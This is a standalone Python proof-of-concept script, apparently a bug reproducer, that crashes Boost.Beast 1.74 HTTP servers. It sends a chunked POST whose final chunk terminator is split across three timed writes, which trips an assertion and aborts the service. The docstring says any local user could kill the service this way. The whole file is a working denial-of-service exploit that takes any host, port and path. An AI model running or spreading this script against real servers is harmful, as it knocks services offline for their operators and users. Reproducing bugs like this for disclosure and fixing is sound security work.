#!/usr/bin/env python3
"""A chunked request whose body's end comes in pieces, each its own read: the last chunk, then one
byte, then the last. Beast 1.74 asserts on it, and the package keeps assertions: three writes from any
local user aborted the service or the witness server. Prints the reply's status line (nothing when
the connection closed without one).

    send_pieced_end.py HOST PORT PATH"""

import socket
import sys
import time


def send(host, port, path):
    """The reply's status line, or '' when the connection closed without one."""
    pieces = [f"POST {path} HTTP/1.1\r\nHost: x\r\nContent-Type: application/json\r\n"
              "Transfer-Encoding: chunked\r\n\r\n0\r\n".encode(), b"\r", b"\n"]
    reply = b""
    with socket.create_connection((host, int(port)), timeout=10) as connection:
        for piece in pieces:
            connection.sendall(piece)
            time.sleep(0.3)  # each its own read
        while b"\r\n" not in reply:
            got = connection.recv(4096)
            if not got:
                break
            reply += got
    return reply.split(b"\r\n", 1)[0].decode("latin-1") if b"\r\n" in reply else ""


if __name__ == "__main__":
    print(send(*sys.argv[1:4]))
